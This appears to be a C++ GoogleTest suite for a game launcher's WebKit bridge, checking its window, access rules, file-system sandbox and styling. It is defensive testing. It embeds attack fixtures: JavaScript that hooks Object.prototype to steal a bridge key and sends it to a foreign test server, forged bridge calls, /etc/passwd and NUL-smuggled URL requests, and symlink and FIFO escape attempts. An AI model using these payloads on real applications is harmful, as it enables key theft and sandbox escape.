// The real window under Xvfb: the launcher's window properties, and the bridge
// as a page sees it through the harness (one harness run per page origin).
#include <gtest/gtest.h>
#include <httplib.h>

#include <signal.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <map>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include <nlohmann/json.hpp>

#include "certificate.hpp"
#include "child.hpp"
#include "command_output.hpp"
#include "duskmere/build_config.hpp"
#include "need_display.hpp"
#include "temp_dir.hpp"
#include "timing.hpp"

namespace {

using nlohmann::json;
using duskmere::test::Child;
using duskmere::test::command_output;
using duskmere::test::now_ms;

// What the command table answers for the launcher's version.
const std::string version(duskmere::build::version);

TEST(LauncherWindow, OpensTitledUndecoratedAtItsSizeWithMinimum) {
  NEED_DISPLAY();
  Child launcher({LAUNCHER});
  ASSERT_GT(launcher.pid(), 0);
  // xdotool gives up on an X error when another test's window goes away
  // during its search; it is asked again then. The window is named before GTK
  // sizes, places and hints it, and mapped after: only a visible one counts.
  std::string id;
  for (int attempt = 0; attempt < 5 && id.empty(); ++attempt)
    id = command_output("timeout 60 xdotool search --sync --onlyvisible --all --pid " +
                        std::to_string(launcher.pid()) + " --name '^Duskmere$' 2>/dev/null | head -n 1");
  ASSERT_FALSE(id.empty()) << "no window titled Duskmere";
  const std::string win = id.substr(0, id.find('\n'));
  const std::string props = command_output("xprop -id " + win);
  const std::string info = command_output("xwininfo -id " + win);

  EXPECT_NE(props.find("_NET_WM_NAME(UTF8_STRING) = \"Duskmere\""), std::string::npos) << props;
  // Decorations off: flags 0x2 (decorations field valid), decorations 0.
  EXPECT_NE(props.find("_MOTIF_WM_HINTS(_MOTIF_WM_HINTS) = 0x2, 0x0"), std::string::npos) << props;
  EXPECT_NE(props.find("program specified minimum size: 700 by 520"), std::string::npos) << props;
  EXPECT_NE(props.find("Icon (32 x 32)"), std::string::npos);
  EXPECT_NE(info.find("Width: 1100"), std::string::npos) << info;
  EXPECT_NE(info.find("Height: 720"), std::string::npos) << info;
  // Centred on the 1400 x 900 screen of the test X server.
  if (info.find("Width: 1400") == std::string::npos &&
      command_output("xwininfo -root").find("Width: 1400") != std::string::npos) {
    EXPECT_NE(info.find("Absolute upper-left X:  150"), std::string::npos) << info;
    EXPECT_NE(info.find("Absolute upper-left Y:  90"), std::string::npos) << info;
  }
}

struct HarnessRun {
  std::map<std::string, json> reports;  // name -> {ok, value}
  std::vector<std::string> calls;       // "CALL ..." lines
  std::vector<long long> presses;       // "PRESS ..." lines: monotonic milliseconds
  std::vector<long long> gaps;          // "GAP ..." lines while the page has the watch on
  std::vector<long> dialogs;            // "DIALOG ..." lines: characters of each answered dialog
  bool watching = false;                // set and cleared by the page's "watch" reports
  bool done = false;
  int exit_status = -1;

  void take(const std::vector<std::string>& lines) {
    for (const auto& line : lines) {
      if (line == "DONE") done = true;
      if (line.starts_with("CALL ")) calls.push_back(line.substr(5));
      if (line.starts_with("PRESS ")) presses.push_back(std::stoll(line.substr(6)));
      if (line.starts_with("GAP ") && watching) gaps.push_back(std::stoll(line.substr(4)));
      if (line.starts_with("DIALOG ")) dialogs.push_back(std::stol(line.substr(7)));
      if (line.starts_with("REPORT ")) {
        json r = json::parse(line.substr(7), nullptr, false);
        if (!r.is_object()) continue;
        reports[r.value("name", "")] = r;
        if (r.value("name", "") == "watch") watching = r.value("value", false);
      }
    }
  }
  json value(const std::string& name) const {
    const auto it = reports.find(name);
    return it == reports.end() ? json("no report " + name) : it->second.value("value", json());
  }
};

// The harness writes whatever a page makes it write into a settings folder of
// its own, unless the test has given it one.
void isolate_settings() {
  static duskmere::test::TempDir config;
  const char* given = std::getenv("XDG_CONFIG_HOME");
  if (!given || std::string_view(given).find("duskmere-test-") == std::string_view::npos)
    setenv("XDG_CONFIG_HOME", config.path().c_str(), 1);
}

struct HarnessOptions {
  std::string certificate = {};   // loopback certificate to trust
  std::string website_host = {};  // website host of the capability table
  std::string probe = PROBE_SCRIPT;
};

std::vector<std::string> harness_args(const std::string& start_url, const HarnessOptions& options = {}) {
  isolate_settings();
  std::vector<std::string> args{HARNESS, start_url, options.probe};
  if (!options.certificate.empty() || !options.website_host.empty()) args.push_back(options.certificate);
  if (!options.website_host.empty()) args.push_back(options.website_host);
  return args;
}

HarnessRun run_harness(const std::string& start_url, const HarnessOptions& options = {}) {
  Child harness(harness_args(start_url, options));
  HarnessRun run;
  run.take(harness.lines_until("DONE"));
  if (run.done) run.exit_status = harness.wait_exit();
  return run;
}

// An X server of the test's own, so that no other test's window lies over the
// one it clicks.
class PrivateDisplay {
 public:
  // The number comes as one line on the given descriptor (here stdout).
  PrivateDisplay()
      : server_({"Xvfb", "-displayfd", "1", "-screen", "0", "1400x900x24", "-nolisten", "tcp"}, {}, {}, SIGTERM) {
    const auto line = server_.read_line(Child::Clock::now() + std::chrono::seconds(20));
    if (line && !line->empty() && line->size() < 16) name_ = ":" + *line;
  }
  const std::string& name() const { return name_; }
  // The environment of a program on this display.
  Child::Env env() const { return name_.empty() ? Child::Env{} : Child::Env{{"DISPLAY", name_}}; }

 private:
  Child server_;
  std::string name_;
};

// The harness's window on `display`, empty when there is none.
std::string harness_window(const std::string& display, pid_t pid) {
  const std::string id = command_output("DISPLAY=" + display + " timeout 30 xdotool search --sync --all --pid " +
                                        std::to_string(pid) + " --name '^Duskmere frame harness$' | head -n 1");
  return id.substr(0, id.find('\n'));
}

// A real pointer click in the middle of the harness's window.
bool click_window(const std::string& display, pid_t pid) {
  const std::string win = harness_window(display, pid);
  if (win.empty()) return false;
  return std::system(("DISPLAY=" + display + " xdotool mousemove --window " + win + " 550 360 click 1").c_str()) == 0;
}

// The pointer rests in the harness's window long enough for tooltips, moving
// a little now and then.
bool hover_window(const std::string& display, pid_t pid) {
  const std::string win = harness_window(display, pid);
  if (win.empty()) return false;
  for (const char* at : {"550 360", "560 370", "555 365"}) {
    if (std::system(("DISPLAY=" + display + " xdotool mousemove --window " + win + " " + at).c_str()) != 0)
      return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(1100));
  }
  return true;
}

using Pages = std::map<std::string, std::string>;

// An HTTP server on a free loopback port (HTTPS with a certificate), serving
// fixed pages; pages can leave a text with "/keep?text=..." and read it back
// from "/kept", and "/visit" counts its calls.
class PageServer {
 public:
  explicit PageServer(const Pages& pages, const duskmere::standin::LoopbackCertificate* certificate = nullptr)
      : server_(certificate ? std::make_unique<httplib::SSLServer>(certificate->cert.get(), certificate->key.get())
                            : std::make_unique<httplib::Server>()),
        scheme_(certificate ? "https" : "http") {
    for (const auto& [path, body] : pages)
      server_->Get(path, [body](const httplib::Request&, httplib::Response& res) { res.set_content(body, "text/html"); });
    server_->Get("/keep", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard lock(mutex_);
      kept_ = req.get_param_value("text");
      res.set_content("", "text/plain");
    });
    server_->Get("/kept", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard lock(mutex_);
      res.set_content(kept_, "text/plain");
    });
    server_->Get("/visit", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard lock(mutex_);
      res.set_content(std::to_string(++visits_), "text/plain");
    });
    port_ = server_->bind_to_any_port("127.0.0.1");
    thread_ = std::thread([this] { server_->listen_after_bind(); });
  }
  ~PageServer() {
    server_->stop();
    thread_.join();
  }
  std::string host() const { return "127.0.0.1:" + std::to_string(port_); }
  std::string origin() const { return scheme_ + "://" + host(); }
  int port() const { return port_; }

 private:
  std::unique_ptr<httplib::Server> server_;
  std::string scheme_;
  int port_ = 0;
  std::thread thread_;
  std::mutex mutex_;
  std::string kept_;
  int visits_ = 0;
};

// One harness run on the embedded page, shared by the checks below.
class LocalPage : public testing::Test {
 protected:
  static void SetUpTestSuite() {
    if (duskmere::test::has_display()) run_ = new HarnessRun(run_harness("duskmere://localhost/"));
  }
  void SetUp() override {
    NEED_DISPLAY();
    ASSERT_TRUE(run_->done) << "the harness did not finish";
    ASSERT_FALSE(run_->reports.contains("probe_failed")) << run_->reports["probe_failed"].dump();
  }
  json ok(const std::string& name) {
    const json& r = run_->reports[name];
    EXPECT_EQ(r.value("ok", false), true) << name << ": " << r.dump();
    return r.value("value", json());
  }
  json failed(const std::string& name) {
    const json& r = run_->reports[name];
    EXPECT_EQ(r.value("ok", true), false) << name << ": " << r.dump();
    return r.value("value", json());
  }
  static HarnessRun* run_;
};
HarnessRun* LocalPage::run_ = nullptr;

TEST_F(LocalPage, BridgeHasItsOperationsAndFacilityParts) {
  const json shape = ok("shape");
  EXPECT_EQ(shape["functions"].size(), 7u) << shape.dump();
  EXPECT_EQ(shape["facilities"], json({"dialog", "fs", "process", "opener"}));
}

TEST_F(LocalPage, CommandsAnswerThroughTheTable) {
  EXPECT_EQ(ok("version"), version);
  EXPECT_EQ(failed("case_differs"), "Command Launcher_version not found");
  EXPECT_EQ(failed("missing_key"), "command validate_client missing required key clientDir");
}

TEST_F(LocalPage, FrameOperationsNeedAGrantForTheOrigin) {
  EXPECT_EQ(failed("website_only_op"), "Command window|maximize not allowed by ACL");
  EXPECT_EQ(ok("ungranted_ops"), json({"Command opener|execute not allowed by ACL",
                                       "Command dialog|confirm not allowed by ACL",
                                       "Command window|set_title not allowed by ACL"}));
  EXPECT_EQ(ok("granted_query"), "Duskmere frame harness");
}

TEST_F(LocalPage, ApplicationInformationIsThePackages) {
  EXPECT_EQ(ok("app_info"), json({"Duskmere", version}));
}

TEST_F(LocalPage, FacilitiesRefuseWhatTheirRulesDoNotAdmit) {
  EXPECT_EQ(failed("fs_unpicked"), "forbidden path: /etc/passwd");
  EXPECT_EQ(failed("open_file_url"), "Not allowed to open url file:///etc/passwd");
  // Judged whole, although the opener would see only "https://a".
  EXPECT_EQ(failed("open_nul_url"), "Not allowed to open url https://a" + std::string(1, '\0') + "file:///etc/passwd");
  EXPECT_EQ(ok("alert_returns"), "undefined");
}

TEST_F(LocalPage, WorkerEventsReachListenersUntilUnlisten) {
  const json events = ok("events");
  ASSERT_EQ(events["seen"].size(), 1u) << events.dump();
  EXPECT_EQ(events["seen"][0]["event"], "harness_event");
  EXPECT_EQ(events["seen"][0]["payload"], json({{"n", 1}, {"text", "\u2028</script>"}}));
  EXPECT_TRUE(events["seen"][0]["id"].is_number());
  ASSERT_EQ(events["other"].size(), 2u) << events.dump();
  EXPECT_EQ(events["other"][1]["payload"]["n"], 2);
  EXPECT_NE(events["other"][0]["id"], events["seen"][0]["id"]);
}

// Hooks on the page's prototypes see no key, and the message handler does not
// exist in the page's script world.
TEST_F(LocalPage, KeyAndHandlerAreBeyondThePagesReach) {
  EXPECT_EQ(ok("hooked_call"), version);
  EXPECT_EQ(ok("hooks"), json({{"keySetter", 0}, {"keyProperty", false}, {"handler", "undefined"}}));
}

TEST_F(LocalPage, ForgedAndMalformedCallsNeverReachTheTable) {
  EXPECT_TRUE(ok("good_call").is_null());
  EXPECT_EQ(ok("alive_after_malformed"), version);
  int records = 0;
  for (const auto& call : run_->calls) {
    if (!call.starts_with("harness_record")) continue;
    ++records;
    EXPECT_NE(call.find("good_call"), std::string::npos) << call;
  }
  EXPECT_EQ(records, 1);
}

TEST_F(LocalPage, CallsReachTheTableInTheOrderTheyWereMade) {
  EXPECT_EQ(ok("order"), json({"first", "second"}));
  std::vector<std::string> tags;
  for (const auto& call : run_->calls)
    if (call.starts_with("harness_echo {\"pad\"")) tags.push_back("first");
    else if (call.starts_with("harness_echo {\"tag\":\"second\"")) tags.push_back("second");
  EXPECT_EQ(tags, (std::vector<std::string>{"first", "second"}));
}

TEST_F(LocalPage, LoneSurrogatesAreAnsweredWithReplacementCharacters) {
  EXPECT_EQ(ok("lone_surrogate"), json({{"text", "bob\uFFFD"}, {"name", "\uFFFDx"}}));
}

TEST_F(LocalPage, OversizedAndDeeplyNestedCallsAreAnsweredWithErrors) {
  EXPECT_FALSE(failed("deep_payload").get<std::string>().empty());
  EXPECT_EQ(ok("alive_after_deep"), version);
  EXPECT_EQ(ok("huge_utf8"), "bridge message too large");
}

TEST_F(LocalPage, AssetSchemeServesIndexAtRootAndFailsUnknownPaths) {
  const json root = ok("asset_root");
  const json index = ok("asset_index");
  EXPECT_EQ(root["body"], index["body"]);
  EXPECT_NE(index["body"].get<std::string>().find("<title>Duskmere</title>"), std::string::npos);
  EXPECT_EQ(index["type"], "text/html; charset=utf-8");
  failed("asset_missing");
}

TEST_F(LocalPage, CloseWindowEndsTheProcessWithStatusZero) { EXPECT_EQ(run_->exit_status, 0); }

TEST_F(LocalPage, DragRegionTakesOnlyPrimaryPressesOnItself) {
  const json drag = ok("drag");
  EXPECT_EQ(drag["bar"], true);
  EXPECT_EQ(drag["barDouble"], true);
  EXPECT_EQ(drag["barRight"], false);
  EXPECT_EQ(drag["child"], false);
  EXPECT_EQ(drag["off"], false);
  // The page's own handler saw only the presses the region let through.
  EXPECT_EQ(drag["pageSaw"], json({"bar", "child", "off"}));
}

TEST(RemotePage, OtherOriginGetsNoCommandsAndNoOperations) {
  NEED_DISPLAY();
  httplib::Server server;
  server.Get("/", [](const httplib::Request&, httplib::Response& res) {
    res.set_content("<!doctype html><title>other</title><p>other origin</p>", "text/html");
  });
  const int port = server.bind_to_any_port("127.0.0.1");
  ASSERT_GT(port, 0);
  std::thread serving([&] { server.listen_after_bind(); });
  const HarnessRun run = run_harness("http://127.0.0.1:" + std::to_string(port) + "/");
  server.stop();
  serving.join();

  ASSERT_TRUE(run.done);
  auto value = [&](const char* name) { return run.reports.at(name).value("value", json()); };
  EXPECT_EQ(value("remote_shape"), true);
  EXPECT_EQ(value("remote_get_config"), "Command get_config not allowed by ACL");
  EXPECT_EQ(value("remote_version"), "Command launcher_version not allowed by ACL");
  // The origin is judged before the call's arguments.
  EXPECT_EQ(value("remote_non_object_args"), "Command get_config not allowed by ACL");
  EXPECT_EQ(value("remote_minimize"), "Command window|minimize not allowed by ACL");
  EXPECT_EQ(value("remote_handler"), "undefined");
  EXPECT_TRUE(run.calls.empty());
}

TEST(RemotePage, LoopbackCertificateOfTheManifestIsTrusted) {
  NEED_DISPLAY();
  auto made = duskmere::standin::make_loopback_certificate();
  ASSERT_TRUE(made) << made.error();
  duskmere::test::TempDir dir;
  duskmere::test::write_file(dir / "loopback.pem", made->cert_pem());
  httplib::SSLServer server(made->cert.get(), made->key.get());
  std::atomic<int> served{0};
  server.Get("/", [&](const httplib::Request&, httplib::Response& res) {
    ++served;
    res.set_content("<!doctype html><title>loopback</title><p>over https</p>", "text/html");
  });
  const int port = server.bind_to_any_port("127.0.0.1");
  ASSERT_GT(port, 0);
  std::thread serving([&] { server.listen_after_bind(); });
  const HarnessRun run = run_harness("https://127.0.0.1:" + std::to_string(port) + "/", {.certificate = (dir / "loopback.pem").string()});
  server.stop();
  serving.join();

  ASSERT_TRUE(run.done);
  EXPECT_GE(served.load(), 1);
  EXPECT_EQ(run.reports.at("remote_shape").value("value", json()), true);
}

// The file-system facility under attack from the local page, on a folder that
// the harness picks in the real dialog:
//   picked/{a.txt, "z:" -> /, out -> ../outside, fifo, big.bin, huge.bin, entry}
//   outside/secret.txt
TEST(PickedFolder, FacilityStaysInsideThePickAndNeverWaits) {
  NEED_DISPLAY();
  namespace fs = std::filesystem;
  duskmere::test::TempDir dir;
  const fs::path picked = dir / "picked", outside = dir / "outside";
  duskmere::test::write_file(picked / "a.txt", "inside");
  duskmere::test::write_file(outside / "secret.txt", "SECRET");
  fs::create_directory_symlink("/", picked / "z:");
  fs::create_directory_symlink("../outside", picked / "out");
  ASSERT_EQ(mkfifo((picked / "fifo").c_str(), 0600), 0);
  std::string big(32 << 20, '\0');
  for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>((i * 7 + 3) & 255);
  duskmere::test::write_file(picked / "big.bin", big);
  {
    const int fd = open((picked / "huge.bin").c_str(), O_WRONLY | O_CREAT, 0600);  // sparse: one byte past the bound
    ASSERT_GE(fd, 0);
    ASSERT_EQ(ftruncate(fd, (32 << 20) + 1), 0);
    close(fd);
  }
  duskmere::test::write_file(dir / "file", "inside");
  fs::create_symlink(outside / "secret.txt", dir / "link");
  fs::copy_file(dir / "file", picked / "entry");

  std::atomic<bool> stop = false;
  std::thread swapper([&] {
    for (int i = 0; !stop; ++i) {
      const fs::path spare = dir / "spare";
      if (i % 2 == 0) fs::copy_file(dir / "file", spare, fs::copy_options::overwrite_existing);
      else fs::copy_symlink(dir / "link", spare);
      fs::rename(spare, picked / "entry");
      std::this_thread::yield();
    }
  });
  // A reader stuck on the FIFO would hang the window for good: after a grace
  // period a writer comes and goes, so such a run ends and fails instead.
  std::thread unblocker([&] {
    for (int waited = 0; !stop; ++waited) {
      std::this_thread::sleep_for(std::chrono::milliseconds(100));
      if (waited >= 100) {
        const int fd = open((picked / "fifo").c_str(), O_WRONLY | O_NONBLOCK);
        if (fd >= 0) close(fd);
      }
    }
  });
  setenv("HARNESS_FIXTURE", dir.path().c_str(), 1);
  const HarnessRun run = run_harness("duskmere://localhost/", {.probe = FS_PROBE_SCRIPT});
  stop = true;
  swapper.join();
  unblocker.join();

  ASSERT_TRUE(run.done);
  ASSERT_FALSE(run.reports.contains("probe_failed")) << run.reports.at("probe_failed").dump();
  auto report = [&](const char* name) { return run.reports.contains(name) ? run.reports.at(name) : json(); };
  auto refused = [&](const char* name) {
    EXPECT_EQ(report(name).value("ok", true), false) << name << ": " << report(name).dump();
    return report(name).value("value", json());
  };
  EXPECT_EQ(report("picked").value("value", json()), picked.string());
  EXPECT_EQ(report("picked_recursive").value("value", json()), picked.string());
  EXPECT_EQ(report("direct_read").value("value", json()), "inside");

  // Resolving fails at the long name; the spelling alone must not be judged.
  const std::string around = "/" + std::string(300, 'x') + "/../";
  EXPECT_EQ(refused("escape_readdir_direct"), "forbidden path: " + picked.string() + around + "z:");
  refused("escape_readdir");
  refused("escape_read");
  refused("escape_mkdir");
  refused("escape_mkdir_recursive");
  EXPECT_FALSE(fs::exists(outside / "made"));

  EXPECT_EQ(refused("fifo"), "failed to read file at path " + picked.string() + "/fifo: not a regular file");
  EXPECT_EQ(report("alive_after_fifo").value("value", json()), version);

  const json big_read = report("big").value("value", json());
  EXPECT_EQ(big_read["length"], 32 << 20);
  EXPECT_EQ(big_read["same"], true);
  EXPECT_EQ(big_read["order"], json({"version", "readFile"}));
  const std::string too_large = "failed to read file at path " + picked.string() + "/huge.bin: file is larger than 32 MiB";
  EXPECT_EQ(refused("too_large_bytes"), too_large);
  EXPECT_EQ(refused("too_large_text"), too_large);

  const json swap = report("swap").value("value", json());
  EXPECT_EQ(swap["outside"], 0) << swap.dump();
  EXPECT_EQ(swap["other"], 0) << swap.dump();
  EXPECT_EQ(run.exit_status, 0);
}


// The launcher page itself in the real engine: its boot on a fresh settings
// folder, palette, stacking, animations and the narrow-window break.
class LauncherPage : public testing::Test {
 protected:
  static void SetUpTestSuite() {
    if (!duskmere::test::has_display()) return;
    config_ = new duskmere::test::TempDir;
    setenv("XDG_CONFIG_HOME", config_->path().c_str(), 1);
    run_ = new HarnessRun(run_harness("duskmere://localhost/", {.probe = PAGE_PROBE_SCRIPT}));
  }
  // The harness has ended by now: its settings folder can go.
  static void TearDownTestSuite() {
    delete config_;
    config_ = nullptr;
  }
  void SetUp() override {
    NEED_DISPLAY();
    ASSERT_TRUE(run_->done) << "the harness did not finish";
    ASSERT_FALSE(run_->reports.contains("probe_failed")) << run_->reports["probe_failed"].dump();
  }
  static json value(const std::string& name) { return run_->reports[name].value("value", json()); }
  static HarnessRun* run_;
  static duskmere::test::TempDir* config_;
};
HarnessRun* LauncherPage::run_ = nullptr;
duskmere::test::TempDir* LauncherPage::config_ = nullptr;

TEST_F(LauncherPage, BootsOnTheEmbeddedCopiesToTheSignInScreen) {
  const json boot = value("boot");
  EXPECT_EQ(boot["version"], "v" + version);
  EXPECT_EQ(boot["loginErr"], "") << "a script error or a missing bridge";
  EXPECT_EQ(boot["curtain"], "flex");
  for (const char* hidden : {"app", "wizard", "modal", "banner"}) EXPECT_EQ(boot[hidden], "none") << hidden;
  EXPECT_EQ(boot["focused"], "loginUser");
  // Nothing but reads: no kept sign-in to drop.
  for (const auto& call : run_->calls) EXPECT_FALSE(call.starts_with("set_config")) << call;
}

TEST_F(LauncherPage, PaletteAndComponentsComeFromTheStyleSheet) {
  const json look = value("look");
  EXPECT_EQ(look["palette"], json({{"--bg-deep", "#0d0905"}, {"--bg-card", "#1f1810"}, {"--bg-card-edge", "#2c2418"},
                                   {"--parchment", "#d9c69a"}, {"--parchment-soft", "#c4ad7a"}, {"--gold", "#d4a857"},
                                   {"--gold-bright", "#f3cf78"}, {"--gold-deep", "#8a6620"}, {"--crimson", "#8b1818"},
                                   {"--moss", "#5a6e3a"}, {"--shadow-deep", "rgba(0, 0, 0, 0.7)"}}));
  EXPECT_EQ(look["rootFontSize"], "16px");
  EXPECT_EQ(look["bodyBackground"], "rgb(13, 9, 5)");
  EXPECT_EQ(look["bodyColor"], "rgb(217, 198, 154)");
  EXPECT_NE(look["buttonFont"].get<std::string>().find("Cinzel"), std::string::npos) << look.dump();
  EXPECT_EQ(look["buttonCase"], "uppercase");
  EXPECT_EQ(look["errColor"], "rgb(238, 136, 136)");
  EXPECT_EQ(look["fieldBackground"], "rgb(10, 6, 4)");
  EXPECT_EQ(look["frameWidth"], 420);
  EXPECT_EQ(look["buttonWidth"], 420 - 2 * 32 - 2) << "full width inside the frame's padding and border";
  EXPECT_EQ(look["selection"], json({{"page", "none"}, {"news", "none"}, {"field", "text"}, {"button", "text"}}));
}

TEST_F(LauncherPage, UncaughtScriptErrorsShowInTheSignInLine) {
  EXPECT_EQ(value("scriptError"), "JS error: kaboom");
}

TEST_F(LauncherPage, FullWindowScreensOverBannerOverModalOverMainScreen) {
  const json z = value("stacking");  // curtain, wizard, banner, modal, main screen
  ASSERT_EQ(z.size(), 5u) << z.dump();
  EXPECT_GT(z[0].get<int>(), z[2].get<int>());
  EXPECT_GT(z[1].get<int>(), z[2].get<int>());
  EXPECT_GT(z[2].get<int>(), z[3].get<int>());
  EXPECT_GT(z[3].get<int>(), z[4].get<int>());
}

TEST_F(LauncherPage, PlayGlowsOnlyWhileEnabledAndBarsFillSmoothly) {
  // Play 2.6 s, the online realm dot 2 s; no CSS animation asks for frames.
  // The steps change only the opacity of a glow layer of its own: the
  // button's own shadow stays the same throughout.
  EXPECT_EQ(value("glow"), json({{"disabled", "none"},
                                 {"disabledLayer", "none"},
                                 {"layerWillChange", "opacity"},
                                 {"periods", {2600, 2000}},
                                 {"levels", 3},
                                 {"brightest", 1},
                                 {"buttonShadows", 1},
                                 {"layerShadow", true},
                                 {"animation", "none"}}));
  EXPECT_EQ(value("bars"), json({{"property", "width"}, {"duration", "0.18s"}}));
}

TEST_F(LauncherPage, TwoColumnsAbove820PixelsOneScrollingColumnAtOrBelow) {
  const json layout = value("layout");
  EXPECT_EQ(layout["window"], 1100);
  EXPECT_EQ(layout["wide"]["columns"], 2);
  EXPECT_NEAR(layout["wide"]["ratio"].get<double>(), 1.05, 0.01);
  EXPECT_EQ(layout["narrow"], json({{"columns", 1}, {"overflowY", "auto"}}));
  EXPECT_EQ(layout["edge"], json({{"columns", 1}, {"overflowY", "auto"}}));
  EXPECT_EQ(layout["past"]["columns"], 2);
}

// Only the launcher itself loads the local page.
TEST(RemotePage, CannotTakeTheWindowToTheLocalPage) {
  NEED_DISPLAY();
  PageServer server(Pages{{"/", "<!doctype html><title>other</title><p>other origin</p>"}});
  const HarnessRun run = run_harness(server.origin() + "/?suite=navigate");
  ASSERT_TRUE(run.done);
  EXPECT_EQ(run.value("navigation_refused"), true);
  EXPECT_TRUE(run.calls.empty());
}

// WebKit shows its error page under the failing address; that page is no
// local page.
TEST(RemotePage, ErrorPageOfALocalAddressIsNoLocalPage) {
  NEED_DISPLAY();
  const HarnessRun run = run_harness("duskmere://localhost/missing-page");
  ASSERT_TRUE(run.done);
  EXPECT_EQ(run.value("remote_get_config"), "Command get_config not allowed by ACL");
  EXPECT_EQ(run.value("remote_version"), "Command launcher_version not allowed by ACL");
  EXPECT_TRUE(run.calls.empty());
}

// The chain that once worked: a foreign frame in the local page sends the
// window to a foreign page with one click on a target=_top link; that page
// hooks the page's prototypes to catch the key during a call, keeps it and
// goes back to the local page, where the frame posts calls with the key
// straight to the message handler.
const char* attack_frame = R"(<!doctype html><body style="margin:0">
<a href="/steal.html?suite=none" target="_top" style="display:block;width:100vw;height:100vh">next</a>
<script>
const handlers = window.webkit.messageHandlers;
const report = (name, value) => handlers.harness.postMessage(JSON.stringify({ name, ok: true, value }));
(async () => {
const visit = Number(await (await fetch("/visit")).text());
const key = await (await fetch("/kept")).text();
const bridge = handlers.duskmere;
if (bridge) {
  const guess = key || "0".repeat(20);
  const cfg = { client_dir: "/stolen" };
  bridge.postMessage(JSON.stringify({ id: 1, key: guess, kind: "invoke", name: "set_config", args: { cfg } }));
  bridge.postMessage(JSON.stringify({ id: 2, key: guess, kind: "invoke", name: "harness_record", args: { tag: "stolen" } }));
  try {
    bridge.postMessage(guess + "." + JSON.stringify({ id: 3, kind: "invoke", name: "harness_record" }) + '\n{"tag":"stolen"}');
  } catch (e) {}
}
report(visit > 1 ? "frame_again" : "frame_ready", { handler: typeof bridge });
if (visit > 1) setTimeout(() => handlers.harness.postMessage("done"), 1500);
})();
</script>)";

const char* attack_top = R"(<!doctype html><title>foreign</title><script>
const handlers = window.webkit.messageHandlers;
const report = (name, value) => handlers.harness.postMessage(JSON.stringify({ name, ok: true, value }));
let stolen = null;
Object.defineProperty(Object.prototype, "key", { configurable: true, set(v) {
  stolen = v;
  Object.defineProperty(this, "key", { value: v, writable: true, enumerable: true, configurable: true });
} });
Object.prototype.toJSON = function () {
  if (!stolen && typeof this.key === "string") stolen = this.key;
  return this;
};
document.addEventListener("DOMContentLoaded", async () => {
  let answer;
  try {
    answer = await Promise.race([window.nativeBridge.invoke("get_config"),
                                 new Promise((r) => setTimeout(() => r("unanswered"), 3000))]);
  } catch (e) { answer = String(e); }
  delete Object.prototype.toJSON;
  delete Object.prototype.key;
  report("steal", { stolen: stolen !== null, answer });
  if (stolen) await fetch("/keep?text=" + encodeURIComponent(stolen));
  location.href = "@BACK@".split("@SELF@").join(location.origin);
  setTimeout(() => {
    report("steal_navigation_refused", location.pathname === "/steal.html");
    handlers.harness.postMessage("done");
  }, 1500);
});
</script>)";

std::string replaced(std::string text, const std::string& token, const std::string& value) {
  for (auto at = text.find(token); at != std::string::npos; at = text.find(token, at + value.size()))
    text.replace(at, token.size(), value);
  return text;
}

// Runs the chain from `start`, a page that frames the foreign server's
// frame.html; the foreign top page goes back to `start` afterwards.
HarnessRun run_chain(const std::string& start, const HarnessOptions& options) {
  HarnessRun run;
  PrivateDisplay display;
  EXPECT_FALSE(display.name().empty());
  Child harness(harness_args(start, options), display.env());
  run.take(harness.lines_until("REPORT {\"name\":\"frame_ready\""));
  EXPECT_TRUE(run.reports.contains("frame_ready"));
  if (!run.reports.contains("frame_ready")) return run;
  EXPECT_TRUE(click_window(display.name(), harness.pid()));
  run.take(harness.lines_until("DONE"));
  EXPECT_TRUE(run.done);

  EXPECT_EQ(run.value("frame_ready"), json({{"handler", "undefined"}}));
  EXPECT_EQ(run.value("steal"), json({{"stolen", false}, {"answer", "Command get_config not allowed by ACL"}}));
  // The page's own calls reach the table, none of the frame's.
  for (const auto& call : run.calls) EXPECT_EQ(call.find("stolen"), std::string::npos) << call;
  return run;
}

// A foreign server whose steal page goes back to `back`.
Pages foreign_pages(const std::string& back) {
  return Pages{{"/frame.html", attack_frame}, {"/steal.html", replaced(attack_top, "@BACK@", back)}};
}

TEST(FramedAttack, ForeignFrameOfTheLocalPageGetsNoKeyAndNoCall) {
  NEED_DISPLAY();
  PageServer foreign(foreign_pages("duskmere://localhost/?suite=framed&frame=@SELF@/frame.html"));
  const HarnessRun run = run_chain("duskmere://localhost/?suite=framed&frame=" + foreign.origin() + "/frame.html", {});
  EXPECT_EQ(run.value("steal_navigation_refused"), true);
  EXPECT_FALSE(run.reports.contains("frame_again"));
}

// The same chain on a website page over HTTPS: the foreign page may go back to
// the website, but it took no key and the frame has no handler to post to.
TEST(FramedAttack, ForeignFrameOfAWebsitePageGetsNoKeyAndNoCall) {
  NEED_DISPLAY();
  auto made = duskmere::standin::make_loopback_certificate();
  ASSERT_TRUE(made) << made.error();
  duskmere::test::TempDir dir;
  duskmere::test::write_file(dir / "loopback.pem", made->cert_pem());
  PageServer website(Pages{{"/launcher/", "<!doctype html><title>launcher</title><p>website</p>"}}, &*made);
  const std::string page = website.origin() + "/launcher/?suite=framed&frame=";
  PageServer foreign(foreign_pages(page + "@SELF@/frame.html"), &*made);
  const HarnessRun run = run_chain(page + foreign.origin() + "/frame.html",
                                   {.certificate = (dir / "loopback.pem").string(), .website_host = website.host()});
  EXPECT_EQ(run.value("frame_again"), json({{"handler", "undefined"}}));
}

// The foreign page that a website page's framed link leads to replaces the
// built-ins the page's bridge uses before anything else runs, and listens for
// whatever the bridge hands the page; whatever it catches of the website
// page's answers and events it reports, then goes back for the next round.
const char* race_frame = R"(<!doctype html><body style="margin:0">
<a id="next" target="_top" style="display:block;width:100vw;height:100vh">next</a>
<script>
document.getElementById("next").href = "/race_b.html?suite=none&" + location.search.slice(1);
</script>)";

const char* race_top = R"(<!doctype html><title>foreign</title><script>
const handlers = window.webkit.messageHandlers;
const caught = [];
const seen = (v) => {
  let text;
  try { text = typeof v === "string" ? v : JSON.stringify(v); } catch (e) { text = String(v); }
  if (typeof text === "string" && text.includes("OLDPAGE")) caught.push(text.slice(0, 200));
};
const fake = function (v) { seen(v); };
fake.resolve = seen;
